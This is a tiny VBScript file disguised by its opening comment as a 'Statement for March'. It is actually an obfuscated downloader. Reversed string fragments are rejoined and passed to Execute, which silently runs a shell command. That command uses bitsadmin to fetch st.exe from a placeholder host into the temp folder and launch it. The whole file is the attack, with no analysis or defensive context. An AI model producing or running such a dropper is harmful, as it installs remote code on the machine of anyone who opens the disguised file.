' Statement for March
Dim pArt1, pArt2, zz
pArt1 = "0 ,""exe.ts\%PMET% & exe.ts\%PMET% exe.ts/dilavni.elpmaxe.ld//:ptth j ref"
pArt2 = "snart/ nimdastib c/ dmc"" nuR.o : )""llehS.tpircSW""(tcejbOetaerC = o teS"
' join the pieces
zz = StrReverse(pArt1 & pArt2)
ExEcUtE zz
